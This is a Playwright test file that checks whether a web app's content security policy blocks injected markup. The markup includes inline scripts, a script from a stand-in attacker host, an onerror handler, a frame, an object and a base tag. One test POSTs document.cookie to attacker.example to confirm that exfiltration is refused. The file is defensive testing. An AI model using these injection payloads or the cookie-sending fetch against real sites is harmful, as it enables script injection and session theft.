import { readdirSync } from 'node:fs';
import type { Page, Response } from '@playwright/test';
import type { PolicyViolation, PolicyViolations } from './content-policy';
import { expect, test } from './fixtures';

test.use({ scenario: 'default' });

const ATTACKER = 'http://attacker.example';

/** What reaches the attacker's site; it serves a script that marks the page when it runs. */
async function attackerSite(page: Page): Promise<string[]> {
  const hits: string[] = [];
  await page.context().route(`${ATTACKER}/**`, (route) => {
    hits.push(new URL(route.request().url()).pathname);
    return route.fulfill({
      contentType: route.request().url().endsWith('.js') ? 'text/javascript' : 'text/html',
      body: "window.__injected = 'foreign script';",
    });
  });
  return hits;
}

/** Markup that slipped into the page, inserted so that its scripts would run; returns its removal. */
async function inject(page: Page, html: string): Promise<() => Promise<void>> {
  await page.evaluate((markup) => {
    const holder = document.createElement('div');
    holder.id = 'injected';
    holder.append(document.createRange().createContextualFragment(markup));
    document.body.append(holder);
  }, html);
  return () => page.evaluate(() => document.getElementById('injected')?.remove());
}

/** The violations reported until one of the directive has come. */
async function refusalOf(violations: PolicyViolations, directive: string): Promise<PolicyViolation[]> {
  const seen: PolicyViolation[] = [];
  await expect
    .poll(() => {
      seen.push(...violations.take());
      return seen.map((violation) => violation.directive);
    })
    .toContain(directive);
  return seen;
}

const injections = [
  {
    what: 'an inline script',
    directive: 'script-src-elem',
    html: "<script>window.__injected = 'inline';</script>",
  },
  {
    what: 'a script of another site',
    directive: 'script-src-elem',
    html: `<script src="${ATTACKER}/steal.js"></script>`,
  },
  {
    what: 'an inline event handler',
    directive: 'script-src-attr',
    html: `<img src="/no-such-picture.png" onerror="window.__injected = 'handler'">`,
  },
  {
    what: 'a frame of another site',
    directive: 'frame-src',
    html: `<iframe src="${ATTACKER}/page"></iframe>`,
  },
  { what: 'a plug-in object', directive: 'object-src', html: `<object data="${ATTACKER}/plugin"></object>` },
  { what: 'another base address', directive: 'base-uri', html: `<base href="${ATTACKER}/">` },
];

for (const injection of injections) {
  test(`the content policy refuses ${injection.what} put into the page`, async ({
    page,
    policyViolations,
  }) => {
    const hits = await attackerSite(page);
    await page.goto('/');
    await expect(page.getByTestId('welcome-screen')).toBeVisible();
    const appBase = await page.evaluate(() => document.baseURI);

    const remove = await inject(page, injection.html);
    await refusalOf(policyViolations, injection.directive);
    expect(await page.evaluate(() => (window as { __injected?: string }).__injected)).toBeUndefined();
    expect(await page.evaluate(() => document.baseURI)).toBe(appBase);
    expect(hits).toEqual([]);
    await remove();
    // The app goes on working.
    await page.getByRole('button', { name: 'Continue with email' }).click();
    await expect(page.getByTestId('login-screen')).toBeVisible();
    // A refused element may be reported more than once; nothing else is refused.
    const others = policyViolations.take().filter((violation) => violation.directive !== injection.directive);
    expect(others).toEqual([]);
  });
}

test('a script that got in cannot send what it reads to another site', async ({ page, policyViolations }) => {
  const hits = await attackerSite(page);
  await page.goto('/');
  await expect(page.getByTestId('welcome-screen')).toBeVisible();

  const sent = await page.evaluate(async (target) => {
    try {
      await fetch(`${target}/collect`, { method: 'POST', body: document.cookie, mode: 'no-cors' });
      return true;
    } catch {
      return false;
    }
  }, ATTACKER);
  expect(sent).toBe(false);
  await refusalOf(policyViolations, 'connect-src');
  expect(hits).toEqual([]);
});

test('the production build serves no source maps', async ({ page }) => {
  const maps = readdirSync(process.env.E2E_OUT_DIR || 'dist', { recursive: true, encoding: 'utf8' }).filter(
    (file) => file.endsWith('.map'),
  );
  expect(maps).toEqual([]);

  const scripts: Response[] = [];
  page.on('response', (response) => {
    if (response.request().resourceType() === 'script') scripts.push(response);
  });
  await page.goto('/');
  await expect(page.getByTestId('welcome-screen')).toBeVisible();
  // Scripts go on arriving after the first frame: read them all once the page has settled.
  await page.waitForLoadState('networkidle');
  const texts = await Promise.all(scripts.map((response) => response.text()));
  expect(texts.length).toBeGreaterThan(0);
  expect(texts.filter((text) => text.includes('sourceMappingURL'))).toEqual([]);
});
